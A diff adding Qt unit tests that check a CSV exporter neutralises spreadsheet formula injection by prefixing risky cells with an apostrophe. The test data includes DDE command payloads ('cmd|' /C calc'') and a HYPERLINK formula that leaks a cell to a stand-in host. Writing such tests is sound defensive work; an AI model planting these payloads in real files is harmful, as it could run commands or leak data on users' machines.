@@ -30,6 +30,8 @@ private slots:
     void defaultSeparatorFollowsTheDecimalPoint();
     void writesTheListAsShown_data();
     void writesTheListAsShown();
+    void formulasAreWrittenAsText_data();
+    void formulasAreWrittenAsText();
     void reportsWhatItCannotWrite();
 };
 
@@ -113,6 +115,59 @@ void TestCsvExport::writesTheListAsShown()
     QVERIFY(bytes.endsWith("\r\n"));
     // Every line ends with CRLF; the lone CR and LF inside values stay as typed.
     QCOMPARE(bytes.count("\r\n"), qsizetype(expected.size()));
+}
+
+void TestCsvExport::formulasAreWrittenAsText_data()
+{
+    QTest::addColumn<QVariant>("value");
+    QTest::addColumn<QString>("expected"); // the cell as a spreadsheet reads it from the file
+
+    QTest::newRow("= with quotes and separators") << QVariant("=HYPERLINK(\"http://x\"&A1,\"click\")")
+                                                  << "'=HYPERLINK(\"http://x\"&A1,\"click\")";
+    QTest::newRow("= with the field separator") << QVariant("=SUM(A1;A2)") << "'=SUM(A1;A2)";
+    QTest::newRow("+") << QVariant("+cmd|' /C calc'!A0") << "'+cmd|' /C calc'!A0";
+    QTest::newRow("-") << QVariant("-2+3+cmd|' /C calc'!A0") << "'-2+3+cmd|' /C calc'!A0";
+    QTest::newRow("@") << QVariant("@SUM(1+1)") << "'@SUM(1+1)";
+    QTest::newRow("tab") << QVariant("\t=1+1") << "'\t=1+1";
+    QTest::newRow("CR") << QVariant("\r=1+1") << "'\r=1+1";
+    QTest::newRow("a dash alone") << QVariant("-") << "'-";
+    QTest::newRow("a text after a number") << QVariant("-5 mg") << "'-5 mg";
+    QTest::newRow("an already quoted formula") << QVariant("'=1+1") << "'=1+1";
+    QTest::newRow("= further on") << QVariant("a=b") << "a=b";
+    QTest::newRow("a space first") << QVariant(" =1") << " =1";
+
+    QTest::newRow("a negative integer") << QVariant(-5) << "-5";
+    QTest::newRow("a negative decimal") << QVariant(-1.5) << "-1.5";
+    QTest::newRow("a large negative number") << QVariant(-1e20) << "-1e+20";
+    // As a list shows its numbers, and as one may be typed in a text field.
+    QTest::newRow("a negative number as text") << QVariant("-5") << "-5";
+    QTest::newRow("a negative decimal as text") << QVariant("-1.5") << "-1.5";
+    QTest::newRow("a decimal comma as text") << QVariant("-1,5") << "-1,5";
+    QTest::newRow("a signed phone number as text") << QVariant("+33612345678") << "+33612345678";
+}
+
+void TestCsvExport::formulasAreWrittenAsText()
+{
+    QFETCH(QVariant, value);
+    QFETCH(QString, expected);
+    if (QStandardPaths::findExecutable("python3").isEmpty())
+        QSKIP("python3 is needed to read the file back");
+
+    QStandardItemModel model;
+    model.setHorizontalHeaderLabels({"Valeur", "Suivante"});
+    model.appendRow({item(value), item("fin")});
+
+    QTemporaryDir dir;
+    QVERIFY(dir.isValid());
+    const QString path = dir.filePath("liste.csv");
+    CsvExport exporter(&model);
+    exporter.setSeparator(';');
+    QVERIFY2(exporter.write(path), qPrintable(exporter.errorString()));
+
+    QList<QStringList> rows;
+    QString error;
+    QVERIFY2(readCsvWithPython(path, ';', &rows, &error), qPrintable(error));
+    QCOMPARE(rows, (QList<QStringList>{{"Valeur", "Suivante"}, {expected, "fin"}}));
 }
 
 void TestCsvExport::reportsWhatItCannotWrite()
